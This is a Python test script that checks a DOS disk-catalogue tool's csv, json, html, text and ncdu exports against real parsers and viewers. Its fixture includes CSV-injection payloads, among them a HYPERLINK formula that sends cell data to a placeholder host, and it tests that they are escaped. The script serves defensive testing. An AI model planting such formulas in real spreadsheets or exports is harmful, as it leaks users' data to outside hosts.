#!/usr/bin/python3
"""The exports of the real catprint read back by real consumers and compared, entry by entry,
with what a reader of the catalogue format of its own finds in the same file.

    export_check.py CATPRINT FORMAT        FORMAT: csv, json, html, text or ncdu

The catalogue it writes has names and comments with commas, quotes, <, &, a line feed, a tab and
code page 437 characters, two volumes, folders, an archive with members, a directory without a
folder and a folder no directory opens. csv is read by Python's csv module, json by Python's json
and by jq, html by html5lib (strict: any parse error fails) and checked with tidy; text is the
tree, read line by line; ncdu by Python's json, then opened with ncdu -f and gdu -f in tmux,
whose totals and item counts on the screen must agree with the text export's. Exits 77 (skipped) when a consumer is missing.
"""
import csv
import io
import json
import os
import shutil
import subprocess
import sys
import tempfile
import time

from check_lib import check_equal, fail

SKIP = 77
DIRECTORY, VOLUME = 0x10, 0x08


def dos_date(year, month, day):
    return (year - 1980) << 9 | month << 5 | day


# ---- the catalogue: (name, attr, size, date, comment or None, children) in PC bytes ----

def entry(name, attr=0x20, size=0, date=dos_date(1991, 5, 14), comment=None, children=()):
    return (name, attr, size, date, comment, list(children))


def folder(path, children):
    return entry(path.split(b"\\")[-1], DIRECTORY, -1, dos_date(1991, 2, 1), path, children)


CATALOGUE = [
    entry(b"A&B, \"1\":", VOLUME | DIRECTORY, 123904, dos_date(1991, 11, 2), b"Box <1> & \"more\"", [
        folder(b"A&B, \"1\":", [
            entry(b"X,Y.TXT", size=12, comment=b"say \"hi\", <now>\nthen"),
            entry(b"<B>&.DOC", size=0, comment=b"tab\there"),
            entry(b"D\"IR", DIRECTORY, -1, dos_date(1991, 2, 1), b"a folder, \"quoted\""),
            entry(b"CARDS.ARC", size=88311, comment=b"Three card games"),
            entry(b"NOFOLDER", DIRECTORY, -1, 0),
            entry(b"\x82T\xe1 \xc9\xcd\xbb\xff", size=4294967296, date=dos_date(1991, 2, 30)),
        ]),
        folder(b"A&B, \"1\":\\D\"IR", [
            entry(b"INNER.EXE", size=318022),
            entry(b"SUB", DIRECTORY, -1, dos_date(1992, 2, 29)),
        ]),
        folder(b"A&B, \"1\":\\D\"IR\\SUB", [entry(b"DEEP.DAT", size=7, comment=b"\x84\x94\x81")]),
        folder(b"A&B, \"1\":\\CARDS.ARC", [
            entry(b"POKER.EXE", size=61002),
            entry(b"RULES.DOC", size=9120, comment=b"how, to"),
        ]),
        folder(b"A&B, \"1\":\\LOST", [entry(b"FOUND.TXT", size=1)]),
    ]),
    entry(b"EMPTY:", VOLUME, -1, 0),
    entry(b"WORK:", VOLUME, 30720, dos_date(1992, 3, 7), None, [
        folder(b"WORK:", [
            entry(b"LETTER.DOC", size=1200, comment=b""),
            # Comments and names from someone else's disk that a spreadsheet would run.
            entry(b"A.TXT", comment=b'=HYPERLINK("http://example.invalid/?x="&A1,"Click")'),
            entry(b"+PLUS.TXT", comment=b"@SUM(A1:A9)"),
            entry(b"-MINUS.TXT", comment=b"\t=1+1"),
            entry(b"@AT.TXT", comment=b"+1"),
        ]),
    ]),
    entry(b"=CALC:", VOLUME, 0, dos_date(1992, 3, 7), b"-2+3", [
        folder(b"=CALC:", [entry(b"=1+1.TXT", comment=b"a-b")]),
    ]),
]


def write_catalogue(entries, out):
    for i, (name, attr, size, date, comment, children) in enumerate(entries):
        flags = (b"T" if comment is not None else b"F") + (b"T" if i + 1 < len(entries) else b"F") + \
            (b"T" if children else b"F")
        out += b"1 %d %d %d " % (attr, size, date) + b" " * 10 + flags + name + b"\r\n"
        if comment is not None:
            out += comment + b"\r\n"
        write_catalogue(children, out)


# ---- a reader of the format of its own ----

class Reader:
    """Reads the file as the format says: entry lines of numbers, positional characters and
    flags, a comment line after a 'T', the children after another."""

    def __init__(self, data):
        self.lines = data.split(b"\r\n")
        self.at = 0

    def level(self):
        entries = []
        more = True
        while more and self.at < len(self.lines):
            line = self.lines[self.at]
            self.at += 1
            lead, attr, size, date, rest = line.split(b" ", 4)
            rest = rest[10:]  # the positional characters
            has_comment, more, has_children = (rest[i:i + 1] == b"T" for i in range(3))
            comment = None
            if has_comment:
                comment = self.lines[self.at]
                self.at += 1
            children = self.level() if has_children else []
            entries.append(entry(rest[3:15], int(attr), float(size), int(date), comment, children))
        return entries


def text(cp437):
    return cp437.decode("cp437")


def date_text(word):
    year, month, day = 1980 + (word >> 9), (word >> 5) & 15, word & 31
    leap = year % 4 == 0 and (year % 100 != 0 or year % 400 == 0)
    days = [31, 29 if leap else 28, 31, 30, 31, 30, 31, 31, 30, 31, 30, 31]
    return "%04d-%02d-%02d" % (year, month, day) if 1 <= month <= 12 and 1 <= day <= days[month - 1] else ""


def size_text(size):
    return "" if size == -1 else str(int(size))


def as_shown(value):
    """A line feed and a tab as the pictures the screen shows for them."""
    return "".join({"\n": "\u25d9", "\t": "\u25cb"}.get(c, c) for c in value)


def expected_tree(volumes):
    """Each volume with its entries nested as the folders' paths nest them: dicts of name, path,
    kind, size, date, attributes, comment and entries."""
    tree = []
    for name, attr, size, date, comment, folders in volumes:
        opened = set()

        def folder_of(path):
            for i, f in enumerate(folders):
                if f[4] == path and i not in opened:
                    opened.add(i)
                    return f
            return None

        def listing(holder, path, members):
            out = []
            for e in holder[5]:
                e_name, e_attr = e[0], e[1]
                archive = b".ARC" in e_name
                kind = "member" if members else "folder" if e_attr & DIRECTORY else \
                    "archive" if archive else "file"
                child_path = path + b"\\" + e_name
                item = dict(name=text(e_name), path=text(child_path), kind=kind, size=e[2],
                            date=e[3], attributes=e_attr, comment=text(e[4] or b""), entries=[])
                if e_attr & DIRECTORY or archive:
                    found = folder_of(child_path)
                    if found:
                        item["entries"] = listing(found, child_path, members or kind == "archive")
                out.append(item)
            return out

        top = folder_of(name)
        entries = listing(top, name, False) if top else []
        for i, f in enumerate(folders):  # what no entry opened comes after the tree
            if i not in opened:
                opened.add(i)
                entries.append(dict(name=text(f[0]), path=text(f[4]), kind="folder", size=f[2],
                                    date=f[3], attributes=f[1], comment="",
                                    entries=listing(f, f[4], False), stray=True))
        tree.append(dict(name=text(name), path=text(name), kind="volume", size=size, date=date,
                         attributes=attr, comment=text(comment or b""), entries=entries))
    return tree


def flat(items):
    for item in items:
        yield item
        yield from flat(item["entries"])


def run(*args):
    done = subprocess.run(args, stdout=subprocess.PIPE, stderr=subprocess.PIPE)
    if done.returncode != 0:
        fail("%s exited with %d: %s" % (" ".join(args), done.returncode, done.stderr.decode()))
    return done.stdout


def need(tool):
    if shutil.which(tool) is None:
        print("SKIP: %s is missing" % tool)
        sys.exit(SKIP)


# ---- each format against the tree ----

FORMULA_STARTS = "=+-@\t\r"


def as_data(field):
    """What a spreadsheet must be given so it reads the field as text: a ' before a field it
    would take for a formula (the OWASP rule against CSV injection)."""
    return "'" + field if field[:1] and field[0] in FORMULA_STARTS else field


def check_csv(output, tree, raw):
    rows = list(csv.reader(io.StringIO(output.decode("utf-8"), newline="")))
    check_equal("the header", rows[0], "volume path name kind size date attributes comment".split())
    want = []
    for volume in tree:
        for e in flat([volume]):
            want.append([volume["name"], e["path"], e["name"], e["kind"], size_text(e["size"]),
                         date_text(e["date"]), str(e["attributes"]), e["comment"]])
    if raw:
        check_equal("the raw rows", rows[1:], want)
        return
    check_equal("the rows", rows[1:], [[as_data(field) for field in row] for row in want])
    live = [field for row in rows for field in row if field[:1] and field[0] in FORMULA_STARTS]
    check_equal("the fields a spreadsheet would run", live, [])


def check_json(output, tree, path):
    document = json.loads(output.decode("utf-8"))
    check_equal("the catalogue's name", document["catalog"], path)

    def entries(items):
        return [dict(name=e["name"], path=e["path"], kind=e["kind"],
                     size=None if e["size"] == -1 else int(e["size"]),
                     date=date_text(e["date"]) or None, comment=e["comment"],
                     entries=entries(e["entries"])) for e in items]

    want = [dict(name=v["name"], free=None if v["size"] == -1 else int(v["size"]),
                 date=date_text(v["date"]) or None, comment=v["comment"],
                 entries=entries(v["entries"])) for v in tree]
    check_equal("the volumes", document["volumes"], want)
    need("jq")
    count = run("jq", "[.. | objects | select(has(\"kind\"))] | length", path + ".json")
    check_equal("the entries jq counts", int(count), sum(1 for v in tree for _ in flat(v["entries"])))


def check_html(output, tree, path):
    try:
        import html5lib
    except ImportError:
        print("SKIP: Python's html5lib (python3-html5lib) is missing")
        sys.exit(SKIP)
    need("tidy")
    ns = "{http://www.w3.org/1999/xhtml}"
    try:
        document = html5lib.HTMLParser(strict=True).parse(output)
    except html5lib.html5parser.ParseError as error:
        fail("html5lib finds the page invalid: %s" % error)

    def cell(row, name):
        found = [td for td in row.iter(ns + "td") if td.get("class") == name]
        return "".join(found[0].itertext())

    got = []
    for element in document.iter():
        if element.tag == ns + "h2":
            got.append(("volume", "".join(element.itertext())))
        elif element.tag == ns + "tr" and element.get("class") not in (None, "contents"):
            got.append((element.get("class"), cell(element, "name"), cell(element, "size"),
                        cell(element, "date"), cell(element, "comment")))
    want = []
    for volume in tree:
        free = size_text(volume["size"])
        want.append(("volume", volume["name"] + (" %s bytes free" % free if free else "")))
        for e in flat(volume["entries"]):
            # A folder no entry opens is shown by its path.
            shown_name = e["path"] if e.get("stray") else e["name"]
            want.append((e["kind"], as_shown(shown_name), size_text(e["size"]),
                         date_text(e["date"]), as_shown(e["comment"])))
    check_equal("the headings and rows", got, want)
    page = path + ".html"
    tidy = subprocess.run(["tidy", "-q", "-e", page], stdout=subprocess.PIPE,
                          stderr=subprocess.STDOUT)
    if tidy.returncode != 0:
        fail("tidy reports:\n" + tidy.stdout.decode())


def check_text(output, tree):
    """The tree drawn again from the entries, as `tree` draws folders, line for line."""
    def with_comment(line, comment):
        return line + ("  " + as_shown(comment) if comment else "")

    def draw(items, prefix, lines):
        for i, e in enumerate(items):
            last = i + 1 == len(items)
            size, date = size_text(e["size"]), date_text(e["date"]) or " " * 10
            name = as_shown(e["name"]) + ("\\" if e["kind"] == "folder" else "")
            lines.append(with_comment("%s%s[%10s  %s]  %s" % (
                prefix, "└── " if last else "├── ", size, date, name), e["comment"]))
            draw(e["entries"], prefix + ("    " if last else "│   "), lines)

    lines = []
    counts = {}
    for n, volume in enumerate(tree):
        if n > 0:
            lines.append("")
        free, date = size_text(volume["size"]), date_text(volume["date"])
        about = ", ".join(part for part in (free and free + " bytes free", date) if part)
        lines.append(with_comment(as_shown(volume["name"]) + ("  (%s)" % about if about else ""),
                                  volume["comment"]))
        tree_part = [e for e in volume["entries"] if not e.get("stray")]
        draw(tree_part, "", lines)
        for stray in volume["entries"][len(tree_part):]:
            lines += ["", as_shown(stray["path"]) + "\\"]
            draw(stray["entries"], "", lines)
        for e in flat([volume]):
            counts[e["kind"]] = counts.get(e["kind"], 0) + 1
    kinds = ["volume"] + [k for k in ("folder", "file", "archive", "member") if counts.get(k)]
    lines += ["", ", ".join("%d %s%s" % (counts[k], k, "" if counts[k] == 1 else "s")
                            for k in kinds), ""]
    check_equal("the tree", output.decode("utf-8").split("\n"), lines)


def unix_time(word):
    """A DOS date at midnight, local time, as the export gives it; None when it names no day."""
    if not date_text(word):
        return None
    return int(time.mktime((1980 + (word >> 9), (word >> 5) & 15, word & 31, 0, 0, 0, 0, 0, -1)))


def check_ncdu(output, tree, path):
    document = json.loads(output.decode("utf-8"))
    check_equal("the format's version", document[:2], [1, 2])
    check_equal("the program", document[2]["progname"], "catprint")
    root = document[3]
    check_equal("the root", root[0], {"name": path})

    def info(e, volume=False):
        want = {"name": e["path"] if e.get("stray") else e["name"]}
        if not volume and e["size"] >= 0:
            want["asize"] = int(e["size"])
            if e["kind"] != "member":
                want["dsize"] = int(e["size"])
        if unix_time(e["date"]) is not None:
            want["mtime"] = unix_time(e["date"])
        if volume and e["size"] != -1:
            want["x-free"] = int(e["size"])
        if e["comment"]:
            want["x-comment"] = e["comment"]
        want["x-attr"] = e["attributes"]
        return want

    def item(e, volume=False):
        if volume or e["kind"] in ("folder", "archive") or e["entries"]:
            return [info(e, volume)] + [item(c) for c in e["entries"]]
        return info(e)

    check_equal("the tree", root[1:], [item(v, True) for v in tree])
    items = sum(1 for _ in flat(tree))
    apparent = sum(int(e["size"]) for v in tree for e in flat(v["entries"]) if e["size"] >= 0)
    on_disk = sum(int(e["size"]) for v in tree for e in flat(v["entries"])
                  if e["size"] >= 0 and e["kind"] != "member")
    # What the text export counts is what both readers count.
    counted = run(catprint_program, "--export", "text", path).decode().rstrip("\n").split("\n")[-1]
    check_equal("the text export's count", sum(int(part.split()[0]) for part in counted.split(", ")),
                items)
    export = path + ".ncdu"
    screen = on_screen(["ncdu", "-f", export], "Items:")
    check_equal("ncdu's item count", shown_number(screen, "Items:"), str(items))
    check_near("ncdu's apparent size", shown_bytes(screen, "Apparent size:"), apparent)
    check_near("ncdu's disk usage", shown_bytes(screen, "Total disk usage:"), on_disk)
    if path not in screen:
        fail("ncdu does not show the catalogue's name:\n" + screen)
    screen = on_screen(["gdu", "--no-mouse", "-f", export], "Items:")
    check_equal("gdu's item count", shown_number(screen, "Items:"), str(items))
    if "TRICKY.CAT" not in screen:
        fail("gdu does not show the catalogue's name:\n" + screen)


def on_screen(command, wanted):
    """What a program shows in a 100 x 30 tmux window once wanted is on it."""
    need("tmux")
    need(command[0])
    session = "catprint-ncdu-%d" % os.getpid()
    subprocess.run(["tmux", "new-session", "-d", "-s", session, "-x", "100", "-y", "30"] + command,
                   check=True)
    try:
        for _ in range(100):
            time.sleep(0.1)
            screen = subprocess.run(["tmux", "capture-pane", "-p", "-t", session],
                                    stdout=subprocess.PIPE).stdout.decode()
            if wanted in screen:
                return screen
        fail("%s never showed %r:\n%s" % (command[0], wanted, screen))
    finally:
        subprocess.run(["tmux", "kill-session", "-t", session], stderr=subprocess.DEVNULL)


def shown_number(screen, label):
    return screen.split(label, 1)[1].split()[0]


def shown_bytes(screen, label):
    number, unit = screen.split(label, 1)[1].split()[:2]
    return float(number) * 1024 ** ["B", "KiB", "MiB", "GiB", "TiB"].index(unit)


def check_near(what, shown, want):
    """A figure shown to one decimal of its unit."""
    if abs(shown - want) > max(0.06 * want, 0.1):
        fail("%s shows %.0f bytes, not about %d" % (what, shown, want))


def main():
    global catprint_program
    catprint, form = sys.argv[1], sys.argv[2]
    catprint_program = catprint
    work = tempfile.mkdtemp(prefix="catprint-export.")
    try:
        path = os.path.join(work, "TRICKY.CAT")
        data = bytearray()
        write_catalogue(CATALOGUE, data)
        with open(path, "wb") as out:
            out.write(data)
        tree = expected_tree(Reader(bytes(data)).level())
        output = run(catprint, "--export", form, path)
        with open(path + "." + form, "wb") as out:
            out.write(output)
        if form == "csv":
            check_csv(output, tree, raw=False)
            check_csv(run(catprint, "--export", "csv", "--raw", path), tree, raw=True)
        elif form == "json":
            check_json(output, tree, path)
        elif form == "html":
            check_html(output, tree, path)
        elif form == "ncdu":
            check_ncdu(output, tree, path)
        else:
            check_text(output, tree)
    finally:
        shutil.rmtree(work)
    print("PASS")


main()
